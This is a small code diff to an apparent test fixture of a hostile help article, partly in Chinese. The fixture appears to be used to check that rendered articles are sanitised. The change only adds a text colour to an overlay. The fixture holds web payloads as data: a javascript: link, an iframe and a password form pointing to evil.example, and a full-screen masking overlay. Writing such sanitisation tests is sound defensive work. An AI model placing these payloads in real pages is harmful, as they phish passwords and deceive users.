@@ -57,7 +57,7 @@ export const HOSTILE_ARTICLE: SeedArticle = {
     `<p><a href="javascript:window.__helpArticleRan=true">点此立即注销</a></p>` +
     `<iframe src="https://evil.example/"></iframe>` +
     `<form action="https://evil.example/"><input name="password"></form>` +
-    `<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#000;z-index:9999">遮罩</div>` +
+    `<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#000;color:#fff;z-index:9999">遮罩</div>` +
     `<p>注销申请提交后，工作人员会在 3-15 个工作日内协助您完成注销。</p>`,
 }
 
